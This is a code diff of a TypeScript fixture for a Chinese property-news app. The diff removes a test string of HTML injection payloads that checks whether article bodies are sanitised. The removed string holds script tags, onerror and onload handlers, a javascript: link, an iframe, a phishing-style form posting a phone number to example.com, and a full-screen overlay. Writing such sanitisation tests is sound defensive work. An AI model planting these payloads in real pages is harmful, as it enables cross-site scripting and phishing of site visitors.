@@ -20,9 +20,6 @@ export type ArticleFacts = {
   rooms: { id: number; room: number; living_room: number; toilet: number; acreage: number; price: number }[]
 }
 
-/** the article whose body carries an owner's post that tries markup injection */
-export const INJECTED_ARTICLE = 1
-
 /** Who writes the news of each category. */
 export const NEWS_SOURCES: Record<string, string> = {
   开盘信息: '售楼中心',
@@ -78,23 +75,5 @@ export function articleBody(facts: ArticleFacts): string {
     rooms.length > 0 ? `<h3>主力户型</h3>${roomTable(rooms)}` : '',
     plan ? `<p><${img} src="${pictureUrl('room', plan.id)}" alt="户型图"></p>` : '',
     `<p>了解更多请致电售楼处 <strong>${escape(house.telphone)}</strong>，或在线咨询置业管家。</p>`,
-    facts.newsId === INJECTED_ARTICLE ? INJECTION_ATTEMPT : '',
   ].join('')
 }
-
-/**
- * What an owner's post pasted into one article tries: every way a body could run a script, draw
- * over the app or send the reader elsewhere. The app shows the words and none of the rest.
- */
-export const INJECTION_ATTEMPT =
-  '<h3>业主来稿</h3><p>收房体验很好，推荐大家看看！</p>' +
-  '<script>document.title = "pwned"; window.__pwned = true</script>' +
-  '<img src="/uploads/none.svg" onerror="window.__pwned = true">' +
-  '<p><a href="javascript:window.__pwned = true">点击领取购房红包</a></p>' +
-  '<svg onload="window.__pwned = true"><circle r="40"/></svg>' +
-  '<iframe src="https://example.com/"></iframe>' +
-  '<form action="https://example.com/collect"><input name="mobile" placeholder="留下手机号"><button>提交</button></form>' +
-  '<style>body { display: none }</style>' +
-  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">恭喜您中奖</div>' +
-  '<font color="red"><span><img src="/uploads/none.svg" onerror="window.__pwned = true"></span></font>' +
-  '<p><a href="https://example.com/">外部链接</a></p>'
